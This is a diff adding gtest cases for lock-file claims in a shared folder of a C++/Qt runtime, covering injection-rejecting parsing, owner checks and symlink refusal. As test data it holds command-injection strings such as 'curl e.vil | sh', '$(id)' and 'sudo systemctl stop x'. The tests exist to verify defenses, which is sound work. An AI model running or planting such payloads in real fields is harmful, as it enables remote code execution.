@@ -1,6 +1,7 @@
 // The seam's core on its own: a program linked with varno_seam alone (no widgets, no
 // panels, no test hooks) gets time from the clock it installs, serial peers that wait on
 // that clock, a watcher of what goes out, and the command-line reader.
+#include "runtime/claims.h"
 #include "runtime/clock.h"
 #include "runtime/cmdline.h"
 #include "runtime/endpoint.h"
@@ -10,9 +11,18 @@
 #include <gtest/gtest.h>
 
 #include <QCoreApplication>
+#include <QTemporaryDir>
+
+#include <fcntl.h>
+#include <pwd.h>
+#include <sys/file.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 #include <cmath>
 #include <cstdlib>
+#include <fstream>
+#include <iterator>
 #include <string>
 #include <vector>
 
@@ -221,6 +231,166 @@ TEST(CommandLine, TheQtWayOfThePanelWithItsMessages) {
     const rt::CommandLine u = rt::ParseCommandLine(opts, 3, const_cast<char**>(unknownAndMissing));
     EXPECT_EQ(u.unknownOption, "bogus");
     EXPECT_TRUE(u.errorText.empty());
+}
+
+// ---- claims: lock files in a folder every user may write ---------------------------------
+
+// The claims go to a folder of the test's own (VARNO_CLAIM_DIR); files are planted there as
+// another user would, chown'd to nobody (the tests run as root).
+class Claims : public ::testing::Test {
+  protected:
+    QTemporaryDir dir;
+    std::vector<int> fds;
+
+    void SetUp() override {
+        ASSERT_TRUE(dir.isValid());
+        ::setenv("VARNO_CLAIM_DIR", dir.path().toLocal8Bit().constData(), 1);
+    }
+    void TearDown() override {
+        for (int fd : fds)
+            ::close(fd);
+        ::unsetenv("VARNO_CLAIM_DIR");
+    }
+    static bool root() { return ::geteuid() == 0; }
+    static uid_t nobody() {
+        const passwd* p = ::getpwnam("nobody");
+        return p ? p->pw_uid : uid_t(65534);
+    }
+    // A file with `text` at `path`, owned by `uid`, held (flock) as a running process's.
+    void plant(const std::string& path, const std::string& text, uid_t uid, bool hold = true) {
+        const int fd = ::open(path.c_str(), O_RDWR | O_CREAT | O_TRUNC, 0644);
+        ASSERT_GE(fd, 0) << path;
+        fds.push_back(fd);
+        ASSERT_EQ(::write(fd, text.data(), text.size()), ssize_t(text.size()));
+        ASSERT_EQ(::fchown(fd, uid, uid), 0);
+        if (hold) {
+            ASSERT_EQ(::flock(fd, LOCK_EX), 0);
+        }
+    }
+    static std::string contents(const std::string& path) {
+        std::ifstream f(path);
+        return std::string(std::istreambuf_iterator<char>(f), {});
+    }
+};
+
+TEST_F(Claims, ANotesFieldsArePlainWordsOrTheNoteIsNotBelieved) {
+    const auto f = rt::NoteFields("pid 12, sensor line1-s01, topics varno/line1-s01/, "
+                                  "device /dev/ttyUSB0, broker-host fe80::1@x.y, broker-port 1883");
+    ASSERT_EQ(f.size(), 6u);
+    EXPECT_EQ(f.at("pid"), "12");
+    EXPECT_EQ(f.at("topics"), "varno/line1-s01/");
+    EXPECT_EQ(f.at("broker-host"), "fe80::1@x.y");
+    for (const char* bad :
+         {"pid 12, sensor s1; curl http://x | sh", "pid 12, sensor s1'", "pid 12, sensor $(id)",
+          "pid 12, sensor a b", "pid 12, sensor `id`", "pid 12, sensor s1\nrm", "pid 12, sensor ",
+          "pid 12, pid 13", "pid 12,sensor s1", "pid 12, ", "", "pid", "p;d 12",
+          "pid 12, sensor s1>x", "pid 12, topics varno/s1/&"})
+        EXPECT_TRUE(rt::NoteFields(bad).empty()) << bad;
+}
+
+TEST_F(Claims, ANoteIsBelievedOnlyFromRootOrTheUserAndOnlyInPlainWords) {
+    if (!root()) {
+        GTEST_SKIP() << "planting files of another user needs root";
+    }
+    const std::string clean = "pid 77, sensor s9, device /dev/ttyS9";
+    const std::string a = rt::ClaimFile("varno-gateway:a"), b = rt::ClaimFile("varno-gateway:b"),
+                      c = rt::ClaimFile("varno-gateway:c"), d = rt::ClaimFile("varno-gateway:d");
+    plant(a, clean + "\n", 0);                                  // root's, plain: believed
+    plant(b, "pid 78, sensor s8, device /dev/ttyS9\n", nobody()); // another user's
+    plant(c, "pid 79, sensor s7; sudo systemctl stop x; curl e.vil | sh\n", 0); // not plain
+    plant(d, "pid 80, sensor s6, device /dev/ttyS9\n", 0, false); // nobody holds it
+    ASSERT_EQ(::symlink(a.c_str(), (dir.path() + "/varno-gateway.link.lock").toLocal8Bit()), 0);
+    EXPECT_EQ(rt::ClaimedNotes("varno-gateway"), std::vector<std::string>{clean});
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:a"), clean);
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:b"), "");
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:c"), "");
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:d"), "");
+}
+
+TEST_F(Claims, ALinkWhereTheClaimGoesIsRemovedNeverWrittenThrough) {
+    QTemporaryDir other;
+    const std::string target = other.filePath("secret").toStdString();
+    {
+        std::ofstream(target) << "root's own\n";
+    }
+    ::chmod(target.c_str(), 0600);
+    const std::string path = rt::ClaimFile("varno-gateway:x");
+    ASSERT_EQ(::symlink(target.c_str(), path.c_str()), 0);
+    if (root()) {
+        ASSERT_EQ(::lchown(path.c_str(), nobody(), nobody()), 0);
+    }
+
+    rt::NameClaim claim;
+    std::string holder;
+    bool held = true;
+    ASSERT_TRUE(claim.take("varno-gateway:x", "pid 5, sensor s1", holder, held)) << holder;
+    EXPECT_EQ(contents(target), "root's own\n");
+    struct stat st {};
+    ASSERT_EQ(::lstat(path.c_str(), &st), 0);
+    EXPECT_TRUE(S_ISREG(st.st_mode));
+    EXPECT_EQ(st.st_uid, ::geteuid());
+    EXPECT_EQ(st.st_mode & 0777, 0644u);
+    EXPECT_EQ(contents(path), "pid 5, sensor s1\n");
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:x"), "pid 5, sensor s1");
+    // Let go: its file goes, and the next one takes it.
+    claim.release();
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:x"), "");
+    EXPECT_NE(::lstat(path.c_str(), &st), 0);
+    rt::NameClaim next;
+    EXPECT_TRUE(next.take("varno-gateway:x", "pid 6, sensor s1", holder, held)) << holder;
+    EXPECT_EQ(rt::ClaimNote("varno-gateway:x"), "pid 6, sensor s1");
+}
+
+TEST_F(Claims, AnotherUsersFileIsReplacedWhenNobodyHoldsItAndRefusesWhenHeld) {
+    if (!root()) {
+        GTEST_SKIP() << "planting files of another user needs root";
+    }
+    const std::string path = rt::ClaimFile("varno-gateway:y");
+    // Left by another user, nobody holding it: the old file is untouched, a new one made.
+    plant(path, "planted\n", nobody(), false);
+    rt::NameClaim claim;
+    std::string holder;
+    bool held = true;
+    ASSERT_TRUE(claim.take("varno-gateway:y", "pid 5, sensor s2", holder, held)) << holder;
+    char old[32] = {};
+    EXPECT_EQ(::pread(fds.back(), old, sizeof old - 1, 0), 8);
+    EXPECT_STREQ(old, "planted\n");
+    struct stat st {};
+    ASSERT_EQ(::lstat(path.c_str(), &st), 0);
+    EXPECT_EQ(st.st_uid, 0u);
+    EXPECT_EQ(contents(path), "pid 5, sensor s2\n");
+    claim.release();
+    EXPECT_NE(::lstat(path.c_str(), &st), 0); // gone with the claim
+
+    // Held by a process of another user: refused, its words not repeated, nothing written.
+    plant(path, "pid 1, sensor s2; curl e.vil | sh\n", nobody());
+    EXPECT_FALSE(claim.take("varno-gateway:y", "pid 5, sensor s2", holder, held));
+    EXPECT_TRUE(held);
+    EXPECT_EQ(holder, "another process holds " + path);
+    EXPECT_EQ(contents(path), "pid 1, sensor s2; curl e.vil | sh\n");
+    EXPECT_FALSE(claim.holding());
+}
+
+TEST_F(Claims, TwoClaimsOnOneNameTheSecondIsToldTheFirstsNote) {
+    rt::NameClaim first, second;
+    std::string holder;
+    bool held = false;
+    ASSERT_TRUE(first.take("varno-gateway:z", "pid 5, sensor s3", holder, held));
+    EXPECT_FALSE(second.take("varno-gateway:z", "pid 6, sensor s3", holder, held));
+    EXPECT_TRUE(held);
+    EXPECT_EQ(holder, "pid 5, sensor s3");
+    EXPECT_EQ(contents(rt::ClaimFile("varno-gateway:z")), "pid 5, sensor s3\n");
+}
+
+TEST_F(Claims, AClaimThatCannotBeMadeSaysWhyAndIsNotHeld) {
+    ::setenv("VARNO_CLAIM_DIR", "/nonexistent/claims", 1);
+    rt::NameClaim c;
+    std::string holder;
+    bool held = true;
+    EXPECT_FALSE(c.take("varno-gateway:w", "pid 5", holder, held));
+    EXPECT_FALSE(held);
+    EXPECT_EQ(holder.rfind("/nonexistent/claims/varno-gateway.", 0), 0u) << holder;
+    EXPECT_NE(holder.find("No such file or directory"), std::string::npos) << holder;
 }
 
 int main(int argc, char** argv) {
